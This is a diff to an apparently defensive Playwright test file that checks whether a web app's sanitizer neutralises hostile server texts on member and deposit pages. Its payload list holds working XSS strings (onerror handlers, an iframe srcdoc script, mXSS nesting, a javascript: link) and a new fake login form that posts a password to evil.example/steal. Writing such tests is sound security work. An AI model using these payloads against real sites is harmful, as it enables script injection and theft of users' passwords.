@@ -20,6 +20,7 @@ const PAYLOADS = [
   '<iframe data-hostile srcdoc="<script>parent.__pwned=1;alert(1)</script>"></iframe>',
   '"><img data-hostile src=x onerror=window.__pwned=1>{{ (window.__pwned = 1) }}<span data-hostile style="color: rgb(200, 22, 29)">紅字</span>',
   '<math data-hostile><mtext><table><mglyph><style><img data-hostile src=x onerror="window.__pwned=1;alert(1)">',
+  '<form data-hostile action="https://evil.example/steal"><input data-hostile type="password" name="sPasswd"><select data-hostile><option data-hostile>銀行</option></select><textarea data-hostile></textarea><button data-hostile>登入</button></form>',
 ]
 const LINK = 'javascript:window.__pwned=1;alert(1)'
 
@@ -90,7 +91,23 @@ async function traces(page: Page): Promise<string[]> {
           if (tag === 'script' && !el.hasAttribute('src')) out.push('an inline <script>')
           if (el.hasAttribute('data-hostile')) {
             if (!el.closest(rich)) out.push(`<${tag} data-hostile> outside the rich texts`)
-            else if (['script', 'iframe', 'svg', 'math', 'style', 'form', 'object', 'embed'].includes(tag))
+            else if (
+              [
+                'script',
+                'iframe',
+                'svg',
+                'math',
+                'style',
+                'form',
+                'input',
+                'button',
+                'select',
+                'option',
+                'textarea',
+                'object',
+                'embed',
+              ].includes(tag)
+            )
               out.push(`<${tag} data-hostile> kept by the sanitizer`)
           }
         }
@@ -339,6 +356,15 @@ test.describe('hostile server texts', () => {
         await page.locator('[data-test="management-line"] [data-test="editor-edit"]').click()
         await expect(page.locator('[data-test="management-line"] input')).toHaveValue(payload)
         await expectInert(page, w, `member management, payload ${i + 1}`)
+
+        await page.goto('about:blank')
+        await page.goto('/#/member/DepositPage')
+        await settled(page)
+        await page.locator('[data-tab="99"]').click()
+        await expectText(page, '[data-test="deposit-status"]', payload)
+        await page.locator('[data-tab="4"]').click()
+        await expectText(page, '[data-test="store-card"]', payload)
+        await expectInert(page, w, `deposit page, payload ${i + 1}`)
       })
     }
   })
